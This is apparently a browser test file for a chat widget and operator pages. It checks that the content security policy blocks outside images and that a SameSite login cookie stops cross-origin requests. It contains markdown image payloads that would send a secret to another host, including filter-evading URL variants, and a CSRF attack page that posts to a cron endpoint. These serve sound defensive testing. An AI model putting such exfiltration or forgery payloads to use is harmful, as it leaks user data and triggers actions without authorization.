// What a page of the server reaches and what reaches it from other origins:
// an answer's outside image makes the widget fetch nothing from the other
// host; the widget and the operator pages run under their content security
// policy without a violation; a page of another origin on the same machine
// cannot act with the login cookie, the server's own pages can.
import assert from 'node:assert/strict';
import http from 'node:http';
import { after, before, test } from 'node:test';
import { haveBrowser, launchBrowser, login, startFakeModel, startServer, withPage } from './harness.mjs';

const skip = haveBrowser() ? false : 'no chromium or no fixture program';
let model;
let server;
let browser;
let outside;

// A host of another origin (another port of 127.0.0.1): it counts what it is
// asked for, and serves `page` at /page.html.
async function startOutside() {
  const hits = [];
  let page = '';
  const srv = http.createServer((req, res) => {
    if (req.url === '/page.html') {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page);
      return;
    }
    hits.push(req.url);
    res.writeHead(200, { 'content-type': 'image/png' }).end();
  });
  await new Promise((r) => srv.listen(0, '127.0.0.1', r));
  const base = `http://127.0.0.1:${srv.address().port}`;
  return {
    base,
    hits,
    setPage: (html) => { page = html; },
    close: () => new Promise((r) => srv.close(r)),
  };
}

before(async () => {
  if (skip) return;
  outside = await startOutside();
  const host = outside.base.replace('http:', '');
  model = await startFakeModel({
    answer: () => [
      'Отчёт готов.',
      '',
      `![chart](${outside.base}/leak.png?d=SECRET)`,
      `![](${host}/scheme-relative.png)`,
      `![slash](/\\${host.slice(2)}/backslash.png)`,
      '![icon](/favicon.ico)',
      '',
    ].join('\n'),
  });
  server = await startServer({
    modelUrl: model.baseUrl,
    extraFiles: {
      'config/cron.yaml': [
        'jobs:',
        '  - name: tea',
        '    template: assistant',
        '    interval_secs: 86400',
        '    prompt: Напомни о чае.',
        '',
      ].join('\n'),
    },
  });
  browser = await launchBrowser();
});

after(async () => {
  await browser?.close();
  await server?.stop();
  await model?.close();
  await outside?.close();
});

// Reports every policy violation of the page's documents as a page error.
async function watchPolicy(page) {
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      setTimeout(() => { throw new Error(`csp violation: ${e.violatedDirective} ${e.blockedURI}`); });
    });
  });
}

test('widget: an outside image in an answer is a link, and nothing is fetched from its host', { skip }, async () => {
  await withPage(browser, 'origins-widget-image', async (page, errors) => {
    const requested = [];
    page.context().on('request', (r) => requested.push(r.url()));
    await watchPolicy(page);
    const res = await page.goto(`${server.base}/widget?model=assistant`);
    const policy = res.headers()['content-security-policy'] || '';
    assert.match(policy, /img-src 'self' data:;/);
    assert.match(policy, /script-src 'self';/);

    await page.locator('.cw-welcome').waitFor();
    await page.locator('.cw-field').fill('Покажи график');
    await page.locator('.cw-field').press('Enter');
    const answer = page.locator('.cw-message.cw-assistant').last();
    await answer.locator('.cw-content', { hasText: 'Отчёт готов.' }).waitFor();
    await page.locator('.cw-send', { hasText: 'Send' }).waitFor();
    // The own image is shown and loaded: the page has done its fetching.
    await answer.locator('img[src="/favicon.ico"]').waitFor();
    await page.waitForFunction(() => [...document.querySelectorAll('.cw-content img')].every((i) => i.complete));

    const links = await answer.locator('.cw-content a').evaluateAll((as) => as.map((a) => [a.textContent, a.getAttribute('href')]));
    const host = outside.base.replace('http:', '');
    assert.deepEqual(links, [
      ['chart', `${outside.base}/leak.png?d=SECRET`],
      [`${host}/scheme-relative.png`, `${host}/scheme-relative.png`],
      ['slash', `/\\${host.slice(2)}/backslash.png`],
    ]);
    assert.equal(await answer.locator('img').count(), 1);
    assert.deepEqual(outside.hits, []);
    const foreign = requested.filter((u) => new URL(u).origin !== server.base);
    assert.deepEqual(foreign, []);
    assert.deepEqual(errors, []);
  });
});

function directive(policy, name) {
  return policy.split(';').map((d) => d.trim()).find((d) => d.split(' ')[0] === name);
}

test('pages: the widget, the operator and the demo pages run under their policy without a violation', { skip }, async () => {
  await withPage(browser, 'origins-page-policy', async (page, errors) => {
    await watchPolicy(page);
    // Each page with what only its scripts put there.
    const pages = [
      ['/widget?model=assistant', '.cw-welcome', 'Здравствуйте!'],
      ['/dashboard', '#status-text', 'обновлено '],
      ['/sessions', '#status-text', ' активных · '],
      ['/budgets', '#status-text', 'обновлено '],
      ['/cron', '#status-text', 'обновлено '],
      ['/workflows', '#status-text', 'обновлено '],
      ['/agents/assistant', '#crumb-name', 'assistant'],
      ['/demo', '#snippet-origin', server.base],
      ['/demo/overlay', '#notice', 'Вкладки не настроены'],
      ['/login', '#submit', 'Sign in'],
    ];
    for (const [path, slot, text] of pages) {
      const res = await page.goto(server.base + path);
      assert.equal(res.status(), 200, path);
      const policy = res.headers()['content-security-policy'] || '';
      assert.equal(directive(policy, 'script-src'), "script-src 'self'", path);
      assert.equal(directive(policy, 'img-src'), "img-src 'self' data:", path);
      await page.locator(slot, { hasText: text }).first().waitFor({ state: 'attached' });
      if (path.startsWith('/demo')) await page.locator('#corvane-btn').waitFor();
    }
    assert.deepEqual(errors, []);
  }, { base: server.base, loggedIn: true });
});

async function cronRuns(cookie) {
  const res = await fetch(`${server.base}/v1/cron`, { headers: { cookie } });
  assert.equal(res.status, 200);
  const body = await res.json();
  return body.jobs.find((j) => j.name === 'tea').last_run;
}

test('login cookie: a page of another origin cannot run a cron job with it; the server\'s own pages can', { skip }, async () => {
  const target = `${server.base}/v1/cron/tea/run`;
  outside.setPage([
    '<!DOCTYPE html><html><body>',
    '<iframe name="sink"></iframe>',
    `<form id="f" method="post" enctype="text/plain" action="${target}" target="sink">`,
    '<input name="x" value="1"></form>',
    '<script>',
    `fetch(${JSON.stringify(target)}, { method: 'POST', mode: 'no-cors', credentials: 'include',`,
    "  headers: { 'content-type': 'text/plain' }, body: 'x' }).finally(() => document.getElementById('f').submit());",
    '</script></body></html>',
  ].join('\n'));
  const context = await browser.newContext();
  try {
    await login(context, server.base);
    const cookie = (await context.cookies(server.base)).map((c) => `${c.name}=${c.value}`).join('; ');
    assert.match(cookie, /corvane_session=/);
    assert.equal((await context.cookies(server.base))[0].sameSite, 'Strict');
    const page = await context.newPage();
    const answers = [];
    const both = new Promise((resolve) => {
      page.on('response', (r) => {
        if (r.url() !== target) return;
        answers.push(r.status());
        if (answers.length === 2) resolve();
      });
    });
    await page.goto(`${outside.base}/page.html`);
    await both;
    assert.deepEqual(answers, [403, 403]);
    assert.equal(await cronRuns(cookie), null);

    // From the server's own page the same request runs the job.
    await page.goto(`${server.base}/cron`);
    const status = await page.evaluate(async (url) => (await fetch(url, { method: 'POST' })).status, target);
    assert.equal(status, 200);
    const deadline = Date.now() + 60000;
    while ((await cronRuns(cookie)) === null) {
      assert.ok(Date.now() < deadline, 'the job did not run');
      await new Promise((r) => setTimeout(r, 100));
    }
  } finally {
    await context.close();
  }
});
